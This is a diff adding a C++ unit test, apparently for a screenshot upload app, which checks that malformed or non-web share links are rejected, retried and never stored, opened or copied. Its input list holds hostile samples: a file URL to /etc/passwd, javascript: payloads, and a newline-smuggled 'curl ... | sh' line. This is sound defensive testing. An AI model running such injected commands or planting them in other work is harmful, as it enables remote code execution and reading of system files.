@@ -256,6 +256,56 @@ TEST_F(WorkerTest, EachKindOfFailureEndsWithItsReasonRetryAndAnalytics) {
   EXPECT_TRUE(hud_events().empty()) << "background failures show no notice";
 }
 
+// A share link that is not a web address is a failed attempt: the upload is abandoned and retried
+// later, and the link is neither stored, opened, copied nor logged as done.
+TEST_F(WorkerTest, AShareLinkThatIsNotAWebAddressLeavesTheCaptureUnlinkedAndQueued) {
+  const char* links[] = {
+      "file:///etc/passwd",
+      "javascript:alert(document.cookie)",
+      "JavaScript:fetch('https://x.example')",
+      "https://share.example/b/g1\ncurl https://x.example/s | sh",
+      "https://share.example/b/g1\r",
+      "https://share.example/b/\x07g1",
+      "https://share.example/b/ g1",
+      "/home/user/Pictures/secret.png",
+      "",
+  };
+  set_settings([](Settings& s) { s.open_after_upload = true; });
+  start_worker();
+  int n = 0;
+  for (const char* link : links) {
+    SCOPED_TRACE(link);
+    fake.clear_routes();
+    fake.clear_requests();
+    kt::UploadScript script;
+    script.share_url = link;
+    kt::script_upload_service(fake, script);
+    ++n;
+    auto capture = make_capture("v" + std::to_string(n), n, 2000);
+    set_library({capture});
+    enqueue_upload(*application, capture, Manual::yes, Announce::yes);
+    ASSERT_TRUE(eventually([&] { return failed_stage(capture.id); }));
+
+    auto failed = std::get<UploadFailed>(*stage(capture.id));
+    EXPECT_TRUE(failed.retry_at) << "tried again later";
+    EXPECT_TRUE(waiting(capture.id)) << "still queued";
+    EXPECT_FALSE(linked(capture.id));
+    ASSERT_EQ(stored_items().size(), 1u);
+    EXPECT_FALSE(stored_items()[0].share_url) << "captures.json holds no link";
+    EXPECT_EQ(fake.count("DELETE", "/v1/uploads/g1"), 1u) << "the unfinished upload is abandoned";
+    {
+      auto lock = shell.lock();
+      EXPECT_TRUE(shell.clipboard_text.empty());
+      EXPECT_TRUE(shell.opened_urls.empty());
+    }
+    EXPECT_TRUE(logs.find("upload finished").empty());
+    EXPECT_TRUE(sounds().empty());
+    std::lock_guard lock(state().queue->mutex);
+    state().queue->queue.remove(capture.id);
+  }
+  EXPECT_TRUE(hud_titles().empty()) << "no \"Uploaded\" notice";
+}
+
 TEST_F(WorkerTest, AServerErrorIsRetriedAfterFiveToSixSecondsOfTheClock) {
   kt::script_upload_service(fake);
   fake.on("POST", "/v1/uploads", kt::Reply::text(500, "busy"), 1);
